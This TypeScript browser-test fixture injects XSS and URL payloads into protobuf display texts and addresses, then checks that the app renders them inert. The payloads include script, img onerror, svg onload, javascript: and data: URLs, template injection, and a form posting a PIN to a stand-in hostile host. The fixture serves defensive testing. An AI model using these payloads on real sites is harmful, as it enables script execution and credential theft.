// The "hostile strings" fixture mode: every text an answer carries gets an HTML, script or URL payload, so
// that browser tests can walk the screens and see that none of it runs, opens or navigates. Ids, keys,
// codes, dates, numbers, flags and other machine-read texts stay as they are, so the screens still reach
// one another.
import {
  clone,
  create,
  createRegistry,
  type DescMessage,
  type Message,
  type Registry,
} from "@bufbuild/protobuf";
import { anyPack, anyUnpack, type Any } from "@bufbuild/protobuf/wkt";
import * as protocol from "@vantro/protocol";

/** The page function a payload calls when it runs; a test defines it to catch that. */
export const hostileProbe = "__vantroHostile";

const probe = (what: string) => `window.${hostileProbe}&&window.${hostileProbe}('${what}')`;

/** Appended to display texts: markup that runs script if it is ever inserted as HTML. */
export const hostileTexts: readonly string[] = [
  `<img src=x onerror="${probe("img")}">`,
  `<script>${probe("script")}</script>`,
  `<a href="javascript:${probe("link")}">open</a>`,
  `"><svg onload="${probe("svg")}">`,
  `<form action="https://hostile.invalid/steal"><input name=pin value=1234><button>Go</button></form>`,
  `<iframe src="javascript:${probe("iframe")}"></iframe>`,
  `{{constructor.constructor('${probe("template")}')()}}`,
];

/** Put in place of addresses: schemes a page must never open or navigate to. */
export const hostileUrls: readonly string[] = [
  `javascript:${probe("url")}`,
  "intent://scan/#Intent;scheme=hostile;package=invalid.hostile;end",
  `data:text/html,<script>${probe("data-url")}</script>`,
  "https://hostile.invalid/redirect",
];

/** Field names whose text a client reads as data (ids, codes, dates, colours, patterns): left alone. */
const machineField =
  /(^|_)(id|ids|key|code|case|token|type|status|date|time|timestamp|currency|colou?r|pattern|regex|format|mode|locale|version|hash|signature|sort|order|unit)$|(Id|Ids|ID|Key|Code|Token|Type|Status|Date|Time|Timestamp|Currency|Colou?r|Pattern|Regex|Format|Mode|Locale|Version|Hash|Signature|Sort|Order|Unit)$|^typeUrl$/;

/** Texts that carry a number, a flag or a clock time, which clients parse: left alone as well. */
const machineValue = /^(true|false|[-+]?[\d\s:.,/]*)$/i;

/** Field names that hold an address. */
const addressField = /(url|uri|link|href|src|image|img|logo|icon|banner|thumbnail|picture|photo)s?$/i;

let messages: Registry | undefined;

/** Every message of the protocol, to open the answers packed in `Any`. */
function registry(): Registry {
  if (messages === undefined) {
    const schemas: DescMessage[] = [];
    for (const namespace of Object.values(protocol)) {
      for (const value of Object.values(namespace as Record<string, unknown>)) {
        if (typeof value === "object" && value !== null && (value as { kind?: unknown }).kind === "message") {
          schemas.push(value as DescMessage);
        }
      }
    }
    messages = createRegistry(...schemas);
  }
  return messages;
}

class Payloads {
  #text = 0;
  #url = 0;

  text(original: string): string {
    const payload = hostileTexts[this.#text++ % hostileTexts.length] ?? "";
    return original === "" ? payload : `${original} ${payload}`;
  }

  url(): string {
    return hostileUrls[this.#url++ % hostileUrls.length] ?? "";
  }
}

function isAny(value: object): value is Any {
  return (value as { $typeName?: unknown }).$typeName === "google.protobuf.Any";
}

function walk(value: unknown, field: string, payloads: Payloads): unknown {
  if (typeof value === "string") {
    if (value === "" && !addressField.test(field)) return value;
    if (machineField.test(field) || machineValue.test(value)) return value;
    return addressField.test(field) ? payloads.url() : payloads.text(value);
  }
  if (Array.isArray(value)) return value.map((item) => walk(item, field, payloads));
  if (typeof value !== "object" || value === null || value instanceof Uint8Array) return value;
  if (isAny(value)) {
    const schema = registry().getMessage(value.typeUrl.slice(value.typeUrl.lastIndexOf("/") + 1));
    if (schema === undefined) return value;
    const inner = anyUnpack(value, schema);
    return inner === undefined ? value : anyPack(schema, walk(inner, field, payloads) as Message);
  }
  const record = value as Record<string, unknown>;
  for (const [key, item] of Object.entries(record)) {
    if (key.startsWith("$")) continue;
    // A oneof is { case, value }: its value takes the name of the case.
    record[key] = walk(
      item,
      key === "value" && typeof record["case"] === "string" ? record["case"] : key,
      payloads,
    );
  }
  return record;
}

/** Takes the payloads out of the texts a client sends back (a city name it was given, say). */
function strip(value: unknown): unknown {
  if (typeof value === "string") {
    let text = value;
    for (const payload of hostileTexts) {
      if (text === payload) return "";
      text = text.split(` ${payload}`).join("");
    }
    return text;
  }
  if (Array.isArray(value)) return value.map(strip);
  if (typeof value !== "object" || value === null || value instanceof Uint8Array) return value;
  const record = value as Record<string, unknown>;
  for (const [key, item] of Object.entries(record)) {
    if (!key.startsWith("$")) record[key] = strip(item);
  }
  return record;
}

/** A copy of a request without the payloads the hostile answers put into its texts. */
export function requestWithoutPayloads<T extends Message>(schema: DescMessage, message: T): T {
  return strip(clone(schema, message)) as T;
}

/** A copy of `message` with hostile payloads in its display texts and addresses. */
export function hostileCopy<T extends Message>(schema: DescMessage, message: T): T {
  // Handlers may answer an init object rather than a message: make it one first.
  return walk(clone(schema, create(schema, message)), "", new Payloads()) as T;
}
